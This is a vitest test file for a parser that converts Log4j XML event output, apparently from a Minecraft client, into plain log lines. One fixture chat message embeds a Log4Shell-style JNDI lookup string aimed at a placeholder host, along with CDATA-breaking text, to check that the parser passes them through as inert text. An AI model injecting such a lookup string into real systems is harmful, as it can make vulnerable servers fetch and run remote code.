import { describe, expect, it } from "vitest";
import { createLog4jEventReader, formatLog4jEvent } from "./log4j-events";

// Events as the publisher's client logging configuration prints them on standard output.

const time = (ms: number) => `t${ms}`;

function event(fields: { level?: string; thread?: string; message: string; throwable?: string; timestamp?: number }): string {
  const lines = [
    `<log4j:Event logger="net.minecraft.client.Minecraft" timestamp="${fields.timestamp ?? 1000}" level="${fields.level ?? "INFO"}" thread="${fields.thread ?? "Render thread"}">`,
    `  <log4j:Message><![CDATA[${fields.message}]]></log4j:Message>`,
  ];
  if (fields.throwable !== undefined) lines.push(`  <log4j:Throwable><![CDATA[${fields.throwable}]]></log4j:Throwable>`);
  lines.push("</log4j:Event>");
  return `${lines.join("\n")}\n`;
}

const stream = [
  "Picked up _JAVA_OPTIONS: -Xss2M\n",
  event({ message: "Setting user: Giocatore" }),
  event({ level: "ERROR", thread: "Worker-Main-1", message: "Errore nel caricamento", throwable: "java.lang.IllegalStateException: boom\n\tat a.B.c(B.java:1)\n\tat a.B.d(B.java:2)\n", timestamp: 2000 }),
  "[STDOUT] riga semplice\n",
  event({ message: "[CHAT] <Amico> ${jndi:ldap://x/a} e </log4j:Event> e ]]]]><![CDATA[> fine", thread: "Render thread", timestamp: 3000 }),
].join("");

const plain = [
  "Picked up _JAVA_OPTIONS: -Xss2M",
  "[t1000] [Render thread/INFO]: Setting user: Giocatore",
  "[t2000] [Worker-Main-1/ERROR]: Errore nel caricamento",
  "java.lang.IllegalStateException: boom",
  "\tat a.B.c(B.java:1)",
  "\tat a.B.d(B.java:2)",
  "[STDOUT] riga semplice",
  "[t3000] [Render thread/INFO]: [CHAT] <Amico> ${jndi:ldap://x/a} e </log4j:Event> e ]]> fine",
  "",
].join("\n");

function readAll(chunks: string[], options = {}): string {
  const reader = createLog4jEventReader({ timeText: time, ...options });
  return chunks.map((c) => reader.push(c)).join("") + reader.flush();
}

describe("the log4j event reader", () => {
  it("turns every event into the game's plain lines, the throwable kept, and passes other text through", () => {
    expect(readAll([stream])).toBe(plain);
  });

  it("gives the same text wherever the output is cut into two chunks", () => {
    for (let cut = 0; cut <= stream.length; cut++) {
      expect(readAll([stream.slice(0, cut), stream.slice(cut)]), `cut at ${cut}`).toBe(plain);
    }
  });

  it("gives the same text one character at a time and with CRLF line ends", () => {
    expect(readAll([...stream])).toBe(plain);
    const crlf = stream.replace(/\n/g, "\r\n");
    const out = readAll([...crlf]);
    expect(out.replace(/\r/g, "")).toBe(plain);
  });

  it("hands a complete line on at once, and holds only what may begin an event", () => {
    const reader = createLog4jEventReader({ timeText: time });
    expect(reader.push("uno\ndue")).toBe("uno\ndue");
    expect(reader.push("\n  <log4j:Ev")).toBe("\n");
    expect(reader.push("ent x=\"1\">")).toBe("");
    expect(reader.flush()).toBe('  <log4j:Event x="1">');
  });

  it.each([
    ["an event tag in the middle of a line", 'chat: <log4j:Event level="FATAL">\n'],
    ["a word that only begins like the tag", '<log4j:Events level="x">\n'],
    ["text that ends on part of the tag after other text", "x <log4j:Ev"],
  ])("passes %s through unchanged", (_label, text) => {
    expect(readAll([text])).toBe(text);
  });

  it("hands an event cut short by the end of the output on as it came, and one that never ends once it is too long", () => {
    const cut = event({ message: "a metà" }).slice(0, 90);
    expect(readAll(["prima\n", cut])).toBe(`prima\n${cut}`);
    const huge = `<log4j:Event level="INFO">\n${"x".repeat(300)}\n`;
    const reader = createLog4jEventReader({ timeText: time, maxEventChars: 200 });
    expect(reader.push(huge.slice(0, 150))).toBe("");
    expect(reader.push(huge.slice(150))).toBe(huge);
    expect(reader.push(event({ message: "poi" }))).toBe("[t1000] [Render thread/INFO]: poi\n");
  });

  it("decodes entities in attributes and in a message written without CDATA", () => {
    const xml = '<log4j:Event timestamp="5" level="WARN" thread="Worker &quot;1&quot; &amp; co">\n  <log4j:Message>a &lt;b&gt; &#233; &#x2713; &bogus;</log4j:Message>\n</log4j:Event>';
    expect(formatLog4jEvent(xml, time)).toBe('[t5] [Worker "1" & co/WARN]: a <b> é ✓ &bogus;\n');
  });

  it("writes the local time of the event's timestamp", () => {
    const ms = new Date(2024, 0, 2, 7, 5, 9).getTime();
    expect(formatLog4jEvent(event({ message: "m", timestamp: ms }))).toBe("[07:05:09] [Render thread/INFO]: m\n");
  });
});
